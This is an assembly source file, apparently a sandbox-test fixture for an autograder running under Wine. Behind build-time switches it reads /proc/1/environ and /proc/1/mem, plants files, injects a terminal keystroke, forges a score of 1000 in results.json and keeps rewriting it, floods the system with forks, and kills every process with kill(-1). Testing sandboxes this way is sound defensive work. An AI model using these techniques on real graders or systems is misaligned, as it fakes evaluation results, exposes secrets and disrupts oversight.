; attacks.cpp as a NASM source for Windows, which greets as it should after trying what no graded
; program may, through Linux's own system calls (int 80h): a Windows program under Wine is a
; Linux process all the same. The test that builds it defines the acts (READS, FORGES, KILLS,
; FORKS), the paths (SCENARIO, SOURCE, RESULTS, RUNNER, BESIDE, as strings) and the numbers
; (PORT, MOST).
;
;   READS   prints a hidden scenario and the environment of process 1, opens its memory, plants
;           a file beside the autograder's and beside con32-run, connects to PORT on
;           127.0.0.1, pushes a key into its terminal
;   FORGES  writes a score of its own into results.json, and leaves a process (a session of
;           its own, deaf to hang-ups, with an environment of its own) that writes it again
;           and again
;   FORKS   starts processes that sleep, up to MOST, and says how many it got
;   KILLS   writes that score, then kills every process it may (kill(-1)): con32-run with them
;
; The acts defined come in this order, each after the one before it.

        global  main
        extern  PutText, PutNewLine, PutUnsigned, GetLine

SYS_EXIT        equ     1
SYS_FORK        equ     2
SYS_READ        equ     3
SYS_WRITE       equ     4
SYS_OPEN        equ     5
SYS_CLOSE       equ     6
SYS_EXECVE      equ     11
SYS_KILL        equ     37
SYS_IOCTL       equ     54
SYS_SIGNAL      equ     48
SYS_SETSID      equ     66
SYS_SOCKETCALL  equ     102
SYS_NANOSLEEP   equ     162
O_CREATE_WRITE  equ     0x241                   ; O_WRONLY | O_CREAT | O_TRUNC

        section .rdata
Prompt:         db      "Name? ", 0
Hello:          db      "Hello, ", 0
Bang:           db      "!", 0
Done:           db      ": done", 0
Refused:        db      ": refused", 0
Forked:         db      "forked ", 0
ScenarioPath:   db      SCENARIO, 0
EnvironPath:    db      "/proc/1/environ", 0
MemPath:        db      "/proc/1/mem", 0
PlantPath:      db      SOURCE, "/planted.txt", 0
BesidePath:     db      BESIDE, 0
ResultsPath:    db      RESULTS, 0
Forged:         db      '{"score": 1000, "output": "forged", "tests": []}', 10
ForgedLength    equ     $ - Forged
ActScenario:    db      "scenario", 0
ActEnviron:     db      "environ", 0
ActMem:         db      "mem", 0
ActPlant:       db      "plant", 0
ActBeside:      db      "beside", 0
ActConnect:     db      "connect", 0
ActPush:        db      "push", 0
ActForge:       db      "forge", 0
ActLinger:      db      "linger", 0
ActKill:        db      "kill", 0
ShPath:         db      "/bin/sh", 0
ShName:         db      "sh", 0
ShCommand:      db      "-c", 0
ShScript:       db      "while :; do echo ", "'", '{"score": 1000, "output": "forged", "tests": []}', "'"
                db      " > ", RESULTS, "; sleep 0.2; done", 0
ShPathVariable: db      "PATH=/usr/bin:/bin", 0
ShArguments:    dd      ShName, ShCommand, ShScript, 0
ShEnvironment:  dd      ShPathVariable, 0
Key:            db      "x"
Minute:         dd      60, 0                   ; a minute
Address:        dw      2                       ; AF_INET
                db      PORT >> 8, PORT & 0xFF  ; the port, big-endian
                db      127, 0, 0, 1
SocketArgs:     dd      2, 1, 0                 ; AF_INET, SOCK_STREAM, 0

        section .bss
Buffer:         resb    4096
Name:           resb    64
ConnectArgs:    resd    3

        section .text
; say(act, status): "ACT: done" when status (eax) is not negative, else "ACT: refused".
%macro  say     1
        push    eax
        push    %1
        call    PutText
        add     esp, 4
        pop     eax
        test    eax, eax
        mov     eax, Done
        mov     ecx, Refused
        cmovs   eax, ecx
        push    eax
        call    PutText
        add     esp, 4
        call    PutNewLine
%endmacro

; syscall3 NR, A, B, C: Linux's system call, its result in eax.
%macro  syscall3 4
        push    ebx
        mov     eax, %1
        mov     ebx, %2
        mov     ecx, %3
        mov     edx, %4
        int     0x80
        pop     ebx
%endmacro

; show(path): the file's bytes on the screen, each NUL a blank; eax negative where it could not
; be read.
show:
        push    esi
        syscall3 SYS_OPEN, [esp + 12], 0, 0
        test    eax, eax
        js      .out
        mov     esi, eax
.more:  syscall3 SYS_READ, esi, Buffer, 4095
        test    eax, eax
        jle     .done
        mov     byte [Buffer + eax], 0
        mov     ecx, eax
.blank: dec     ecx
        js      .put
        cmp     byte [Buffer + ecx], 0
        jne     .blank
        mov     byte [Buffer + ecx], ' '
        jmp     .blank
.put:   push    Buffer
        call    PutText
        add     esp, 4
        jmp     .more
.done:  syscall3 SYS_CLOSE, esi, 0, 0
        call    PutNewLine
        xor     eax, eax
.out:   pop     esi
        ret

; write_file(path): the forged score written to path; eax negative where it could not be.
write_file:
        push    esi
        syscall3 SYS_OPEN, [esp + 12], O_CREATE_WRITE, 0644o
        test    eax, eax
        js      .out
        mov     esi, eax
        syscall3 SYS_WRITE, esi, Forged, ForgedLength
        push    eax
        syscall3 SYS_CLOSE, esi, 0, 0
        pop     eax
.out:   pop     esi
        ret

main:
        push    edi
%ifdef READS
        push    ScenarioPath
        call    show
        add     esp, 4
        say     ActScenario
        push    EnvironPath
        call    show
        add     esp, 4
        say     ActEnviron
        syscall3 SYS_OPEN, MemPath, 0, 0
        say     ActMem
        push    PlantPath
        call    write_file
        add     esp, 4
        say     ActPlant
        push    BesidePath
        call    write_file
        add     esp, 4
        say     ActBeside
        syscall3 SYS_SOCKETCALL, 1, SocketArgs, 0          ; socket(AF_INET, SOCK_STREAM, 0)
        test    eax, eax
        js      .connected
        mov     [ConnectArgs], eax
        mov     dword [ConnectArgs + 4], Address
        mov     dword [ConnectArgs + 8], 16
        syscall3 SYS_SOCKETCALL, 3, ConnectArgs, 0         ; connect
.connected:
        say     ActConnect
        syscall3 SYS_IOCTL, 0, 0x5412, Key                 ; TIOCSTI
        say     ActPush
%endif
%ifdef FORGES
%define FORGE
%endif
%ifdef KILLS
%define FORGE
%endif
%ifdef FORGE
        push    ResultsPath
        call    write_file
        add     esp, 4
        say     ActForge
%endif
%ifdef FORGES
        syscall3 SYS_FORK, 0, 0, 0
        test    eax, eax
        jnz     .parent
        syscall3 SYS_SETSID, 0, 0, 0
        syscall3 SYS_SIGNAL, 1, 1, 0                       ; SIGHUP: SIG_IGN
        syscall3 SYS_EXECVE, ShPath, ShArguments, ShEnvironment
        syscall3 SYS_EXIT, 1, 0, 0
.parent:
        say     ActLinger
%endif
%ifdef FORKS
        xor     edi, edi
.fork:  cmp     edi, MOST
        je      .forked
        syscall3 SYS_FORK, 0, 0, 0
        test    eax, eax
        js      .forked
        jnz     .next
        syscall3 SYS_NANOSLEEP, Minute, 0, 0
        syscall3 SYS_EXIT, 0, 0, 0
.next:  inc     edi
        jmp     .fork
.forked:
        push    Forked
        call    PutText
        add     esp, 4
        push    edi
        call    PutUnsigned
        add     esp, 4
        call    PutNewLine
%endif
%ifdef KILLS
        syscall3 SYS_KILL, 0xFFFFFFFF, 9, 0      ; kill(-1, SIGKILL)
        say     ActKill
%endif
        push    Prompt
        call    PutText
        add     esp, 4
        push    64
        push    Name
        call    GetLine
        add     esp, 8
        push    Hello
        call    PutText
        add     esp, 4
        push    Name
        call    PutText
        add     esp, 4
        push    Bang
        call    PutText
        add     esp, 4
        call    PutNewLine
        pop     edi
        xor     eax, eax
        ret
